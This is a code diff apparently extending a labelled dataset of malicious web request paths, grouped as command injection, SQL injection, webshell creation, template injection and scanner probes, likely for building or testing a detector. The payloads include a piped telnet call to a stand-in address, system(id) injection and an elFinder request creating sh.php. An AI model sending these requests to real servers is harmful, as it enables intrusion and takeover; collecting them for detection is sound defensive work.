@@ -1579,7 +1579,13 @@ add("cmdi", "/tools/lookup?host=x%20%7C%20telnet%20203.0.113.7%2023")
 for cat, path in [("cmdi", "/scripts/test.bat|dir"), ("cmdi", "/export.php?action=id;&filename"),
                   ("cmdi", "/cgi-bin/hw3.php?daysonly=0).system(id).("), ("sqli", "/nav.html?%2527=1&period=current"),
                   ("sqli", "/api/v1.index.article/getList.html?field=id,md5(999999999)&size=1"),
-                  ("webshell", "/admin/index.php?p=ajax-ops&op=elfinder&cmd=mkfile&name=sh.php&target=l1_Lw")]:
+                  ("webshell", "/admin/index.php?p=ajax-ops&op=elfinder&cmd=mkfile&name=sh.php&target=l1_Lw"),
+                  ("sqli", "/js/hrm/getdata.jsp?cmd=getSelectAllId&sql=select+547653*865674+as+id"),
+                  ("cmdi", "/wp-admin/admin-post.php?vrc_cmd=phpinfo"),
+                  ("ssi-template", "/cgi-bin/ciwweb.pl?hid_javascript=1&hid_Random=[%2542154*40638%25]"),
+                  ("ssi-template", "/bin/view/%22%5d%5d%20%7b%7basync%20async%3d%22true%22%7d%7d%7b%7bgroovy%7d%7d"),
+                  ("scanner", "/actuator;/env;"), ("scanner", "/bin/wcm/search/gql.json;%0aa.css?query=type:base"),
+                  ("scanner", "/carbon/server-admin/memory_info.jsp;.jar")]:
     add(cat, path)
 
 # dedupe, keep order
